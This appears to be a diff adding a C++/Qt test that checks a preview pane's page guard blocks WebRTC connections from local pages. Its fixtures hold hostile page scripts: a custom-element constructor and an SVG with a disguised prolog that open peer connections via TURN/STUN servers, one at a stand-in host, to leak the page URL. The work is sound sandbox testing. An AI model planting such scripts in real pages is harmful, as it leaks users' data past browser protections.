@@ -20,6 +20,7 @@
 #include <QTcpServer>
 #include <QTcpSocket>
 #include <QNetworkDatagram>
+#include <QNetworkInterface>
 #include <QUdpSocket>
 #include <QUrl>
 #include <QFile>
@@ -33,9 +34,11 @@
 #include <QTimer>
 #include <QTemporaryDir>
 #include <QWebEnginePage>
+#include <QWebEngineScript>
 #include <QWebEngineView>
 #include <functional>
 #include <memory>
+#include <vector>
 #include <unistd.h>
 
 using namespace zkl;
@@ -263,9 +266,10 @@ namespace {
 // it answers every request with `body` (when given).
 class TLoopbackListener : public QObject {
 public:
-    explicit TLoopbackListener(QByteArray body = {}) : body_(std::move(body))
+    explicit TLoopbackListener(QByteArray body = {}, const QHostAddress& address = QHostAddress(QHostAddress::LocalHost))
+        : body_(std::move(body))
     {
-        server_.listen(QHostAddress::LocalHost);
+        server_.listen(address);
         QObject::connect(&server_, &QTcpServer::newConnection, this, [this] {
             while (QTcpSocket* s = server_.nextPendingConnection()) {
                 ++connections;
@@ -296,9 +300,9 @@ private:
 // server a page's peer connection would ask).
 class TLoopbackDatagrams {
 public:
-    TLoopbackDatagrams()
+    explicit TLoopbackDatagrams(const QHostAddress& address = QHostAddress(QHostAddress::LocalHost))
     {
-        socket_.bind(QHostAddress::LocalHost, 0);
+        socket_.bind(address, 0);
         QObject::connect(&socket_, &QUdpSocket::readyRead, &socket_, [this] {
             while (socket_.hasPendingDatagrams()) {
                 socket_.receiveDatagram();
@@ -313,17 +317,83 @@ private:
     QUdpSocket socket_;
 };
 
-QString RunScript(QWebEnginePage* page, const QString& script)
+QString RunScript(QWebEnginePage* page, const QString& script, quint32 world = QWebEngineScript::MainWorld)
 {
     QString out;
     bool done = false;
-    page->runJavaScript(script, [&](const QVariant& v) {
+    page->runJavaScript(script, world, [&](const QVariant& v) {
         out = v.toString();
         done = true;
     });
     WaitFor([&] { return done; }, 10000);
     return out;
 }
+
+// This machine's addresses a page could reach: the loopback and, when the
+// machine has one, an address of another interface.
+QList<QHostAddress> MachineAddresses()
+{
+    QList<QHostAddress> out{QHostAddress(QHostAddress::LocalHost)};
+    for (const QHostAddress& a : QNetworkInterface::allAddresses()) {
+        if (a.protocol() == QAbstractSocket::IPv4Protocol && !a.isLoopback()) {
+            out << a;
+            break;
+        }
+    }
+    return out;
+}
+
+// A TCP and a UDP listener on each of the machine's addresses: what a page
+// would reach on this machine or, through it, beyond.
+struct TMachineListeners {
+    TMachineListeners()
+    {
+        for (const QHostAddress& a : MachineAddresses()) {
+            tcp.push_back(std::make_unique<TLoopbackListener>(QByteArray(), a));
+            udp.push_back(std::make_unique<TLoopbackDatagrams>(a));
+        }
+    }
+    bool Listening() const
+    {
+        for (const auto& l : tcp)
+            if (!l->Port())
+                return false;
+        for (const auto& u : udp)
+            if (!u->Port())
+                return false;
+        return true;
+    }
+    // The page's TURN (TCP) and STUN (UDP) servers: every listener, and a
+    // host name the engine would have to look up.
+    QString IceServers(const QString& user) const
+    {
+        QStringList servers;
+        const QList<QHostAddress> addresses = MachineAddresses();
+        for (size_t i = 0; i < tcp.size(); ++i) {
+            const QString host = addresses[int(i)].toString();
+            servers << QStringLiteral("{ urls: 'turn:%1:%2?transport=tcp', username: '%3', credential: 'x' }")
+                           .arg(host).arg(tcp[i]->Port()).arg(user)
+                    << QStringLiteral("{ urls: 'stun:%1:%2' }").arg(host).arg(udp[i]->Port());
+        }
+        servers << QStringLiteral("{ urls: 'turn:zkl-wall-check.example:%1?transport=tcp', username: '%2', credential: 'x' }")
+                       .arg(tcp[0]->Port()).arg(user);
+        return QStringLiteral("[%1]").arg(servers.join(QStringLiteral(", ")));
+    }
+    // What reached the listeners, empty when nothing did.
+    QString Reached() const
+    {
+        QString out;
+        for (const auto& l : tcp)
+            if (l->connections)
+                out += QStringLiteral("tcp %1: %2 ").arg(l->Port()).arg(QString::fromLatin1(l->raw.toPercentEncoding()));
+        for (const auto& u : udp)
+            if (u->datagrams)
+                out += QStringLiteral("udp %1: %2 datagrams ").arg(u->Port()).arg(u->datagrams);
+        return out;
+    }
+    std::vector<std::unique_ptr<TLoopbackListener>> tcp;
+    std::vector<std::unique_ptr<TLoopbackDatagrams>> udp;
+};
 
 } // namespace
 
@@ -730,6 +800,61 @@ document.addEventListener('click', function () { R.clicked = 1; windows('Click')
     }
     EXPECT_EQ(listener.connections, 0) << listener.requests.join(u'|').toStdString();
     EXPECT_EQ(stun.datagrams, 0);
+}
+
+// The wall below the page: whatever a local page's scripts manage to do
+// before the page guard (a custom element's constructor reaching a frame's
+// peer connections, an SVG whose prolog hides where its root begins), and
+// even a script that has the engine's own constructors, no connection
+// reaches this machine's addresses (TCP or UDP) or leaves it.
+TEST_F(PreviewPageTest, NoScriptOfALocalPageReachesAnyAddress)
+{
+    TMachineListeners listeners;
+    ASSERT_TRUE(listeners.Listening());
+    WriteFile(QStringLiteral("inner.html"), "<p>inner</p>");
+    QString gap = QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>gap</title></head><body>
+<div id="box" style="display:none"></div><script>
+customElements.define('x-gap', class extends HTMLElement { constructor() { super();
+  var f = frames[frames.length - 1]; f.stop(); var PC = f.RTCPeerConnection;
+  var pc = new PC({ iceServers: SERVERS });
+  pc.createDataChannel('x'); pc.createOffer().then(o => pc.setLocalDescription(o)); window.keep = pc; } });
+box.innerHTML = '<iframe src="inner.html"></iframe><x-gap></x-gap>';
+</script></body></html>)");
+    gap.replace(QStringLiteral("SERVERS"), listeners.IceServers(QStringLiteral("EXFIL-ctor-' + location.href + '")));
+    QString svg = QStringLiteral(R"(<?xml version="1.0"?>
+<!DOCTYPE svg [<?zkl [?>]>
+<svg xmlns="http://www.w3.org/2000/svg"><text id="t" y="30">x</text>
+<script>window.seen = typeof RTCPeerConnection; var PC = window.RTCPeerConnection; if (PC) { var pc = new PC({ iceServers: SERVERS });
+  pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); window.keep = pc; }
+</script><desc>]</desc><g></g></svg>)");
+    svg.replace(QStringLiteral("SERVERS"), listeners.IceServers(QStringLiteral("EXFIL-SVG2-' + location.href + '")));
+    const QString pages[] = {
+        WriteFile(QStringLiteral("gap.html"), gap.toUtf8()),
+        WriteFile(QStringLiteral("svg2.svg"), svg.toUtf8()),
+        WriteFile(QStringLiteral("frames.html"), "<!DOCTYPE html><title>frames</title><iframe src=\"svg2.svg\"></iframe>"),
+    };
+    // A world of the test's own, where the engine's constructors are whole.
+    constexpr quint32 kOwnWorld = 7;
+    for (const QString& path : pages) {
+        SCOPED_TRACE(path.toStdString());
+        TfmEditor* w = PreviewShown(path);
+        ASSERT_NE(w, nullptr);
+        QWebEnginePage* view = w->Preview->WebBrowser->page();
+        // A script with the engine's own constructors, out of the guard's
+        // reach: its peer connection gathers (once its offer is set) and
+        // reaches nothing. Made again should the page be loaded anew.
+        const QString gather = QStringLiteral(
+            "(function () { if (!window.own) { window.gathered = ''; var pc = new RTCPeerConnection({ iceServers: %1 });"
+            " pc.createDataChannel('x'); pc.onicegatheringstatechange = function () {"
+            " if (pc.iceGatheringState === 'complete') window.gathered = 'complete'; };"
+            " pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); window.own = pc; }"
+            " return window.gathered; })()")
+                                   .arg(listeners.IceServers(QStringLiteral("EXFIL-own")));
+        EXPECT_TRUE(WaitFor([&] { return RunScript(view, gather, kOwnWorld) == QStringLiteral("complete"); }));
+        WaitFor([] { return false; }, 2000); // late connections would show now
+        EXPECT_EQ(listeners.Reached(), QString()) << listeners.Reached().toStdString();
+        w->close();
+    }
 }
 
 TEST_F(PreviewPageTest, PageUnderAServerAddressTalksToItsServer)
